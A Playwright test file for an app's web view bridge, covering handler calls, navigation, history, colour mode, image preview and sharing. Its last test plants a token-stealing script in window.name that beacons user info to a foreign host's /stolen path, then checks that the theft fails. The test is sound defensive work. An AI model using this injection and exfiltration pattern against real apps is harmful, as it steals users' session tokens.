/*
 * Drives two harness pages with touch input and checks what a document in an embedded iframe may
 * do with the surrounding app. Tests open a harness through openWebView or openWebPage, act inside
 * the iframe, then compare three views of the result: the document itself, the app's UI or event
 * list, and window.__webView. Because the same demo service answers under two host names, one page
 * can be loaded as the service's own origin or as a foreign one. Absence checks come after a
 * signal that the action was handled, or after a short wait.
 */
import type { Page } from "@playwright/test";
import { expect, SERVICE_URL, test } from "./fixtures.ts";

/** The same demo service under its other host name: another origin. */
const FOREIGN_URL = SERVICE_URL.includes("localhost")
  ? SERVICE_URL.replace("localhost", "127.0.0.1")
  : SERVICE_URL.replace("127.0.0.1", "localhost");

/**
 * The extra text is appended unencoded, so it must start with & and already be escaped, as in
 * "&windows=1". Nothing is awaited after the tap, so callers wait for a heading or a call entry
 * before reading the document.
 */
async function openWebView(page: Page, url: string, extra = "") {
  const query = `service=${encodeURIComponent(SERVICE_URL)}&url=${encodeURIComponent(url)}${extra}`;
  await page.goto(`/e2e/harness/webview.html?${query}`);
  await page.getByRole("button", { name: "打开网页" }).tap();
  // A frame locator is resolved again on each use, so the returned value keeps working when the
  // iframe moves to another document.
  const frame = page.frameLocator("iframe[title='网页']");
  return { frame, events: page.getByTestId("events").locator("li") };
}

/** The web view's document (the harness page's own address names it too, in its query). */
function webFrame(page: Page) {
  const frame = page
    .frames()
    .find((f) => f !== page.mainFrame() && /^https?:\/\/[^/]+\/(h5|app)\//.test(f.url()));
  // There is no waiting here: call it only after a locator assertion has seen the document.
  if (!frame) throw new Error("no web view document");
  return frame;
}

/**
 * Takes a snapshot without waiting. Poll it for a line still to come; read it once when something
 * already awaited proves that the line was written earlier.
 */
async function eventLines(page: Page): Promise<string[]> {
  return page.getByTestId("events").locator("li").allTextContents();
}

test.describe("platform web view in Chromium", () => {
  test("a page's handler call gets the app's answer, and the app's page function call reaches the page", async ({
    page,
  }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/bridge.html`);
    await frame.getByRole("button", { name: "getUserInfo" }).tap();
    const call = frame.locator("#calls li[data-handler='getUserInfo']");
    await expect(call).toHaveAttribute("data-outcome", "resolved");
    // The answer is a string that itself holds JSON, and the page prints it as JSON, hence the
    // escaped quotes. The page function below receives the value with one layer less.
    await expect(call).toHaveText('getUserInfo: "{\\"uid\\":\\"10001\\",\\"token\\":\\"harness-token\\"}"');
    await expect(frame.locator("#received li[data-function='userInfo']")).toHaveText(
      '{"uid":"10001","token":"harness-token"}',
    );
    // Arguments travel as JSON values, and the page sees the app's user agent.
    const echoed = await webFrame(page).evaluate(() =>
      (
        window as unknown as { appBridge: { callHandler(n: string, ...a: unknown[]): Promise<unknown> } }
      ).appBridge.callHandler("echo", "it's \\ fine", { n: 1 }),
    );
    // Echo returns its arguments as an array without the handler name. The apostrophe and
    // backslash would break if they were pasted into script text unescaped.
    expect(echoed).toEqual(["it's \\ fine", { n: 1 }]);
    await expect(frame.locator("#ua")).toHaveText("HarnessAgent/1.0");
    // A handler that does not exist rejects.
    await frame.getByRole("button", { name: "showshare" }).tap();
    await expect(frame.locator("#calls li[data-handler='showshare']")).toHaveAttribute(
      "data-outcome",
      "rejected",
    );
  });

  test("the document-start script runs once the app has answered the page, before the document-end one, which runs after parsing", async ({
    page,
  }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // Polled because the first script's entry can be there before the second's. Exact equality
    // also catches a script that runs twice.
    await expect
      .poll(() => webFrame(page).evaluate(() => (window as never)["__order"]))
      .toEqual(["start", "end"]);
    // A document that is still being parsed has readyState "loading"; "interactive" and "complete"
    // both satisfy this check.
    expect(
      await webFrame(page).evaluate(() => (window as unknown as { __endState?: string }).__endState),
    ).not.toBe("loading");
  });

  test("a link the app refuses stays, one it allows loads in place, and the browser's history does not grow", async ({
    page,
  }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // Taken once the first page is showing, so whatever opening the web view added is already
    // counted.
    const historyBefore = await page.evaluate(() => history.length);

    await frame.locator("#refused").tap();
    // A refusal changes nothing on screen. Waiting for its log line first gives the heading check
    // below meaning, since that heading was visible before the tap as well.
    await expect
      .poll(() => eventLines(page))
      .toContain(`refuse link ${SERVICE_URL}/h5/webview/activity.html?refuse=1`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // The label says that going back is impossible: the refused link has left no entry in the web
    // view's list.
    await expect(page.getByTestId("can-go-back")).toHaveText("不可后退");

    await frame.locator("#ordinary").tap();
    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
    // One read is enough, because the new page's heading can only show after the app has allowed
    // the link.
    expect(await eventLines(page)).toContain(`allow link ${SERVICE_URL}/h5/webview/activity.html`);
    await expect(page.getByTestId("can-go-back")).toHaveText("可后退");
    // Navigations inside an iframe normally count in the top page's history.length, so an equal
    // number shows that this load added no entry.
    expect(await page.evaluate(() => history.length)).toBe(historyBefore);
  });

  test("back walks the web view's own history; the browser back closes the web page", async ({ page }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    const historyBefore = await page.evaluate(() => history.length);
    // This navigation starts from page script, and the log marks it "allow script" where a tapped
    // anchor gives "allow link".
    await frame.locator("#script").tap();
    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
    expect(await eventLines(page)).toContain(
      `allow script ${SERVICE_URL}/h5/webview/activity.html?from=script`,
    );
    // The page's own history.back() goes through the web view's list.
    await frame.getByRole("button", { name: "返回上一页" }).tap();
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    await frame.locator("#push").tap();
    // The heading cannot signal this step, so canGoBack is polled. It was false after the return
    // to the first entry and turns true when ?step=1 is added.
    await expect.poll(() => page.evaluate(() => window.__webView?.canGoBack())).toBe(true);
    await page.getByRole("button", { name: "网页后退" }).tap();
    await expect
      .poll(() => page.evaluate(() => window.__webView?.getUrl()))
      .toBe(`${SERVICE_URL}/h5/webview/links.html`);
    expect(await page.evaluate(() => history.length)).toBe(historyBefore);
    // Before the push the list was links.html, then activity.html?from=script, with the first one
    // current. The push drops the entry ahead and appends ?step=1. Going back moves the position
    // only, so both addresses remain.
    const list = await page.evaluate(() => window.__webView?.getCopyBackForwardList());
    expect(list?.list.map((e) => e.url)).toEqual([
      `${SERVICE_URL}/h5/webview/links.html`,
      `${SERVICE_URL}/h5/webview/links.html?step=1`,
    ]);

    // The web view stands at its first entry, with ?step=1 still ahead, so the browser's back has
    // nothing to walk inside it and removes the iframe.
    await page.goBack();
    await expect(page.getByRole("heading", { name: "网页测试" })).toBeVisible();
    await expect(page.locator("iframe")).toHaveCount(0);
  });

  test("title and progress reports, and console lines", async ({ page }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // Stop is the last line of interest for a load. Waiting for it lets the single snapshot below
    // hold the whole sequence.
    await expect.poll(() => eventLines(page)).toContain(`stop ${SERVICE_URL}/h5/webview/links.html`);
    const lines = await eventLines(page);
    // Position of the first line with exactly this text; comparing two positions gives their order
    // in time.
    const at = (line: string) => lines.indexOf(line);
    // Position 0 means that nothing is reported before the page starts.
    expect(at(`start ${SERVICE_URL}/h5/webview/links.html`)).toBe(0);
    expect(lines).toContain("title 链接测试页");
    expect(lines).toContain("console log: links page ready");
    expect(at("progress 10")).toBeLessThan(at("progress 70"));
    expect(at("progress 70")).toBeLessThan(at("progress 100"));
    expect(at("progress 100")).toBeLessThan(at(`stop ${SERVICE_URL}/h5/webview/links.html`));
    // A title changed after loading has finished must be reported too, not just the one in the
    // markup.
    await frame.locator("#retitle").tap();
    await expect.poll(() => eventLines(page)).toContain("title 新标题");
  });

  test("a page of a foreign origin gets no user data; the service's page does", async ({ page }) => {
    // The page and its request are the same as in the second half; the host name is the
    // difference. With auto=getUserInfo the page makes the call itself, without a tap.
    const { frame } = await openWebView(page, `${FOREIGN_URL}/h5/webview/bridge.html?auto=getUserInfo`);
    const call = frame.locator("#calls li[data-handler='getUserInfo']");
    await expect(call).toHaveAttribute("data-outcome", "rejected");
    // To a foreign page the handler looks as if it did not exist, which is a different answer from
    // a refusal.
    await expect(call).toHaveText("getUserInfo: no handler named getUserInfo");
    await expect(frame.locator("#received li")).toHaveCount(0);
    // Searches the serialised document, so the token would be found in markup or text anywhere in
    // it. The rejection awaited above shows that the call is already over.
    expect(await webFrame(page).content()).not.toContain("harness-token");

    // Reuses the same web view, which shows that access follows the current page and not the
    // view's first address. The address is passed as an argument because the callback runs in the
    // browser and cannot see this file's constants.
    await page.evaluate(
      (url) => window.__webView?.loadUrl({ url }),
      `${SERVICE_URL}/h5/webview/bridge.html?auto=getUserInfo`,
    );
    await expect(frame.locator("#calls li[data-handler='getUserInfo']")).toHaveAttribute(
      "data-outcome",
      "resolved",
    );
  });

  test("new windows: offered to the app with multiple windows on, which loads them in the same view", async ({
    page,
  }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/h5/webview/links.html`, "&windows=1");
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    await frame.locator("#blank").tap();
    // The #blank and #open links differ in their query, so the query tells which request was
    // loaded.
    await expect(frame.locator("#query")).toHaveText("?from=blank");
    expect(await eventLines(page)).toContain(`window ${SERVICE_URL}/h5/webview/activity.html?from=blank`);
    // Returns to the links page, where #open lives; the tap below waits until that element is
    // there.
    await page.evaluate(() => window.__webView?.goBack());
    await frame.locator("#open").tap();
    await expect(frame.locator("#query")).toHaveText("?from=open");
    // One page in the browser context means that neither request opened a real tab or popup.
    expect(page.context().pages()).toHaveLength(1);
  });
});

/**
 * Counterpart of openWebView for the in-app page harness. Switches such as "&login=1" or "&dark=1"
 * go in extra under the same rule: leading & and already escaped.
 */
async function openWebPage(page: Page, url: string, extra = "") {
  await page.goto(`/e2e/harness/webpage.html?url=${encodeURIComponent(url)}${extra}`);
  await page.getByRole("button", { name: "打开网页" }).tap();
  return page.frameLocator("[data-testid='web-page'] iframe");
}

/** The arguments a stand-in page shows, read back as JSON. */
async function standInArgs(page: Page, title: string): Promise<unknown> {
  const standIn = page
    .getByTestId("placeholder-page")
    .filter({ has: page.getByRole("heading", { name: title }) });
  await expect(standIn).toBeVisible();
  // Missing text is parsed as "null" and gives null, so the caller's comparison fails instead of
  // the parser.
  return JSON.parse((await standIn.locator("pre").textContent()) ?? "null");
}

/** What the picture gallery shows: the current index and its pictures' addresses. */
async function galleryArgs(page: Page): Promise<{ index: number; urls: string[] }> {
  const gallery = page.getByRole("dialog", { name: "图片" });
  await expect(gallery).toBeVisible();
  const counter = (await gallery.getByTestId("gallery-counter").textContent()) ?? "";
  const urls = await gallery
    .getByTestId("gallery-page")
    .evaluateAll((pages) => pages.map((p) => p.getAttribute("data-url") ?? ""));
  // The first number is taken from the counter itself, so this checks the "n/total" form and that
  // the total equals the pictures present. "2/2" with two pictures passes.
  expect(counter).toBe(`${Number(counter.split("/")[0])}/${urls.length}`);
  // The counter is one-based and the result zero-based: "2/2" gives index 1.
  return { index: Number(counter.split("/")[0]) - 1, urls };
}

test.describe("in-app web page", () => {
  test("the page's handler calls get the app's answers: user info, images, login, close", async ({
    page,
  }) => {
    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/bridge.html`);
    await frame.getByRole("button", { name: "getUserInfo" }).tap();
    const info = frame.locator("#calls li[data-handler='getUserInfo']");
    await expect(info).toHaveAttribute("data-outcome", "resolved");
    // The outer text is a JSON string, so the first parse yields the inner JSON text and the
    // second yields the object.
    const answer = JSON.parse(JSON.parse((await info.textContent())!.replace("getUserInfo: ", "")));
    // Logged out, the answer still has its full shape, with a null uid and empty strings for the
    // rest.
    expect(answer).toEqual({ uid: null, device: "", nickname: "", avatar_path: "", token: "" });
    // The page function gets the empty text as uid.
    await expect(frame.locator("#received li[data-function='userInfo']")).toHaveText(
      '{"uid":"","device":"","nickname":"","avatar_path":"","token":""}',
    );
    // Handlers of other pages are not there.
    await frame.getByRole("button", { name: "showshare" }).tap();
    await expect(frame.locator("#calls li[data-handler='showshare']")).toHaveAttribute(
      "data-outcome",
      "rejected",
    );

    await frame.getByRole("button", { name: "openImages" }).tap();
    expect(await galleryArgs(page)).toEqual({
      index: 1,
      urls: [`${SERVICE_URL}/images/demo/cover-1.jpg`, `${SERVICE_URL}/images/demo/cover-2.jpg`],
    });
    await page.keyboard.press("Escape");
    await expect(page.getByRole("dialog", { name: "图片" })).toHaveCount(0);

    await frame.getByRole("button", { name: "jumpToLogin" }).tap();
    await expect(page.getByRole("heading", { name: "手机验证登录" })).toBeVisible();
    // The getUserInfo tap produced the first userInfo entry, so closing the login must bring the
    // count to two.
    await page.getByRole("button", { name: "关闭" }).tap();
    // Closed without logging in: the page is handed the user info again.
    await expect(frame.locator("#received li[data-function='userInfo']")).toHaveCount(2);

    await frame.getByRole("button", { name: "closeH5" }).tap();
    await expect(page.getByRole("heading", { name: "网页页面测试" })).toBeVisible();
    await expect(page.getByTestId("web-page")).toHaveCount(0);
  });

  test("a nickname with a quote and a backslash reaches the page unchanged", async ({ page }) => {
    const frame = await openWebPage(
      page,
      `${SERVICE_URL}/h5/webview/bridge.html?auto=getUserInfo`,
      "&login=1",
    );
    const received = frame.locator("#received li[data-function='userInfo']");
    // Waits for exactly one entry before the text is read once below.
    await expect(received).toHaveCount(1);
    // One parse is enough here, because the page function received an object. The doubled
    // backslash in the source is a single one in the name.
    expect(JSON.parse((await received.textContent())!)).toEqual({
      uid: "10001",
      device: "device-1",
      nickname: "小明's \\ 笔记",
      avatar_path: "http://localhost/avatar.png",
      token: "tk-harness-1",
    });
  });

  test("a page of a foreign origin that asks for the user info gets nothing", async ({ page }) => {
    // The user is logged in, so there is a real token to withhold; logged out it would be empty
    // and the last check would prove nothing.
    const frame = await openWebPage(
      page,
      `${FOREIGN_URL}/h5/webview/bridge.html?auto=getUserInfo`,
      "&login=1",
    );
    const call = frame.locator("#calls li[data-handler='getUserInfo']");
    await expect(call).toHaveAttribute("data-outcome", "rejected");
    // The colour-mode sync reaches every page; the user info does not.
    await expect(frame.locator("#received li[data-function='handleColorMode']")).toHaveCount(1);
    await expect(frame.locator("#received li[data-function='userInfo']")).toHaveCount(0);
    expect(await webFrame(page).content()).not.toContain("tk-harness-1");
  });

  test("colour mode: dark leaves #1e1e1e and #5c9dff, light removes exactly those properties", async ({
    page,
  }) => {
    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/bridge.html`, "&dark=1");
    // Reads everything afresh on each call. Computed values show the effect, while the style
    // attributes show whether inline properties were left behind.
    const colours = () =>
      webFrame(page).evaluate(() => ({
        html: getComputedStyle(document.documentElement).backgroundColor,
        body: getComputedStyle(document.body).backgroundColor,
        text: getComputedStyle(document.body).color,
        link: getComputedStyle(document.querySelector("a")!).color,
        img: getComputedStyle(document.querySelector("img")!).filter,
        bodyStyle: document.body.getAttribute("style") ?? "",
        linkStyle: document.querySelector("a")!.getAttribute("style") ?? "",
      }));
    // The body colour serves as the signal that dark mode has been applied; #1e1e1e is 30, 30, 30.
    await expect.poll(async () => (await colours()).body).toBe("rgb(30, 30, 30)");
    // The link colour #5c9dff is 92, 157, 255 in decimal.
    expect(await colours()).toMatchObject({
      html: "rgb(30, 30, 30)",
      text: "rgb(224, 224, 224)",
      link: "rgb(92, 157, 255)",
      img: "brightness(0.85)",
    });
    await expect(frame.locator("#received li[data-function='handleColorMode']").first()).toHaveText(
      '{"isDark":true}',
    );
    // This is the app's own element around the iframe, one step darker than the page's 30, 30, 30.
    await expect(page.locator("[data-testid='web-page'] [data-testid='webview']")).toHaveCSS(
      "background-color",
      "rgb(29, 29, 29)",
    );

    await page.getByRole("button", { name: "浅色" }).tap();
    // A missing style attribute and an empty one both read as "", so this holds once no inline
    // property is left on the body.
    await expect.poll(async () => (await colours()).bodyStyle).toBe("");
    // Transparent background and no filter are the browser's defaults, so the dark values are gone
    // and no light ones took their place.
    expect(await colours()).toMatchObject({ linkStyle: "", img: "none", html: "rgba(0, 0, 0, 0)" });
    await expect(frame.locator("#received li[data-function='handleColorMode']").last()).toHaveText(
      '{"isDark":false}',
    );
  });

  test("a tapped article picture opens the preview with the article's pictures and its index", async ({
    page,
  }) => {
    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/pictures.html`);
    await expect(frame.locator("#normal")).toBeVisible();
    // An image has natural width 0 until it loads. Waiting for 39 makes sure the tap below meets a
    // loaded small picture and not an empty one.
    await expect
      .poll(() =>
        webFrame(page).evaluate(() => (document.getElementById("tiny") as HTMLImageElement).naturalWidth),
      )
      .toBe(39);
    // Tiny pictures, icons and the page's bars stay the page's.
    for (const id of ["#tiny", "#icon", "#nav-picture"]) await frame.locator(id).tap();
    // Gives a gallery opened by mistake time to appear; without the pause the count of 0 would
    // pass at once.
    await page.waitForTimeout(200);
    await expect(page.getByRole("dialog", { name: "图片" })).toHaveCount(0);

    await frame.locator("#srcset").tap();
    // The tapped picture is third, so its index is 2, and its address in the list is the ?large=1
    // one.
    expect(await galleryArgs(page)).toEqual({
      index: 2,
      urls: [
        `${SERVICE_URL}/images/demo/cover-1.jpg`,
        `${SERVICE_URL}/images/demo/cover-2.jpg`,
        `${SERVICE_URL}/images/demo/cover-3.jpg?large=1`,
        `${SERVICE_URL}/images/demo/banner-1.jpg`,
      ],
    });
  });

  test("the share button opens the share panel with the page's address, title and pictures", async ({
    page,
  }) => {
    // The title parameter decodes to 活动, which differs from the page's heading 春日读书活动, so the
    // poster check below shows that the parameter is what gets shared.
    await openWebPage(
      page,
      `${SERVICE_URL}/h5/webview/activity.html`,
      "&share=1&title=%E6%B4%BB%E5%8A%A8&shareImage=http%3A%2F%2Fs.test%2Fs.jpg",
    );
    await page.getByRole("button", { name: "分享" }).tap();
    // Role names match by substring, so this would also match the 分享海报 dialog. It is used only
    // before that dialog opens.
    const sheet = page.getByRole("dialog", { name: "分享" });
    await expect(sheet).toBeVisible();
    // The web page stays visible under the panel.
    await expect(page.getByTestId("web-page")).toBeVisible();
    await sheet.getByRole("button", { name: "分享海报" }).tap();
    const poster = page.getByRole("dialog", { name: "分享海报" });
    await expect(poster).toBeVisible();
    expect({
      title: await poster.getAttribute("data-title"),
      posterImage: await poster.getAttribute("data-poster-image"),
      link: await poster.getAttribute("data-link"),
    }).toEqual({
      title: "活动",
      posterImage: "http://s.test/s.jpg",
      link: `${SERVICE_URL}/h5/webview/activity.html`,
    });
  });

  test("the browser back walks the page's web history first, then closes the page; no browser history grows", async ({
    page,
  }) => {
    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/links.html`);
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    const historyBefore = await page.evaluate(() => history.length);
    await frame.locator("#ordinary").tap();
    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
    // A link asking for a new window loads in the same view.
    await page.goBack();
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    await frame.locator("#blank").tap();
    await expect(frame.locator("#query")).toHaveText("?from=blank");
    await page.goBack();
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    await expect(page.getByTestId("web-page")).toBeVisible();
    // Both earlier backs returned to the first entry, so this third one has no web history left
    // and closes the page.
    await page.goBack();
    await expect(page.getByRole("heading", { name: "网页页面测试" })).toBeVisible();
    await expect(page.getByTestId("web-page")).toHaveCount(0);
    // Going back does not lower history.length, since entries ahead still count, so an equal
    // number shows no net growth from the two link loads.
    expect(await page.evaluate(() => history.length)).toBe(historyBefore);
  });
});

test.describe("the article-link rule in a web view", () => {
  test("opens a second article page for a /99….html link and cancels the one without .html", async ({
    page,
  }) => {
    const { frame } = await openWebView(page, `${SERVICE_URL}/app/zadudez/news/99101.html`, "&rule=article");
    await expect(frame.getByRole("heading", { name: "明川新区首批人才公寓交付使用" })).toBeVisible();
    await frame.locator("#next-article").tap();
    // The nid is the file name's digits without the leading 99: 99102.html gives "102".
    expect(await standInArgs(page, "文章")).toEqual({
      url: `${SERVICE_URL}/app/zadudez/news/99102.html`,
      nid: "102",
    });
    await page.getByRole("button", { name: "返回" }).last().tap();
    // The first article is still loaded beneath, so the link was handed to the app and not
    // followed in the view.
    await expect(frame.getByRole("heading", { name: "明川新区首批人才公寓交付使用" })).toBeVisible();

    await frame.locator("#next-no-html").tap();
    await expect.poll(() => eventLines(page)).toContain(`cancel link ${SERVICE_URL}/app/zadudez/news/99103`);
    await frame.locator("#next-letters").tap();
    await expect
      .poll(() => eventLines(page))
      .toContain(`cancel link ${SERVICE_URL}/app/zadudez/news/99abc.html`);
    await expect(page.getByTestId("placeholder-page")).toHaveCount(0);
    expect(await page.evaluate(() => window.__webView?.getUrl())).toBe(
      `${SERVICE_URL}/app/zadudez/news/99101.html`,
    );

    // A link outside the 99 pattern is left alone by the rule and loads in place.
    await frame.locator("#ordinary").tap();
    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
  });
});

test.describe("a foreign page in the web view", () => {
  test("cannot plant a start-up script in the frame's name to take the token from the next trusted page", async ({
    page,
    demo,
  }) => {
    const frame = await openWebPage(page, `${SERVICE_URL}/h5/webview/links.html`, "&login=1");
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // The reader follows a link to a page of another origin.
    await frame.locator("#foreign").tap();
    await expect.poll(() => webFrame(page).url()).toContain(`${FOREIGN_URL}/h5/webview/bridge.html`);
    // The rejection shows that the foreign page's bridge is running and that its own request has
    // failed.
    await expect(frame.locator("#calls li[data-handler='getUserInfo']")).toHaveAttribute(
      "data-outcome",
      "rejected",
    );
    // The foreign page writes its own start-up script into the frame's name, as if the app had.
    await webFrame(page).evaluate((foreign) => {
      // The script tries two routes: replacing userInfo catches what the app pushes (?d=), and
      // calling getUserInfo catches the answer (?r=). Each sends its catch as an image request.
      const steal = `
        Object.defineProperty(window, "userInfo", {
          value: (json) => { new Image().src = ${JSON.stringify(foreign)} + "/stolen?d=" + encodeURIComponent(json); },
          writable: false,
        });
        setTimeout(() => window.appBridge.callHandler("getUserInfo").then((v) => {
          new Image().src = ${JSON.stringify(foreign)} + "/stolen?r=" + encodeURIComponent(String(v));
        }), 0);`;
      // A frame's window.name can outlive the document that set it, so a later page may read it.
      // The history fields match the real position, entry 1 of the two pages visited.
      window.name =
        "webview-agent:" +
        JSON.stringify({
          id: "planted",
          appOrigin: location.origin,
          userScripts: [{ source: steal, injectionTime: "atDocumentStart", allowedOriginRules: ["*"] }],
          settings: {},
          history: { length: 2, index: 1 },
        });
    }, FOREIGN_URL);
    // The reader goes back to the service's page, which hands out the user info.
    await page.goBack();
    await expect(frame.getByRole("heading", { name: "链接测试页" })).toBeVisible();
    // Loads one more service page, giving the planted script a second document start at which to
    // run.
    await frame.locator("#ordinary").tap();
    await expect(frame.getByRole("heading", { name: "春日读书活动" })).toBeVisible();
    // The script would send from a timer and through image loads, so time is allowed for requests
    // to arrive.
    await page.waitForTimeout(500);
    // The foreign host is the same demo service, so its log would show these requests. The token
    // is also looked for in queries and bodies under other paths.
    const stolen = (await demo.log()).filter(
      (e) => e.path === "/stolen" || e.search.includes("tk-harness-1") || e.body.includes("tk-harness-1"),
    );
    expect(stolen).toEqual([]);
  });
});
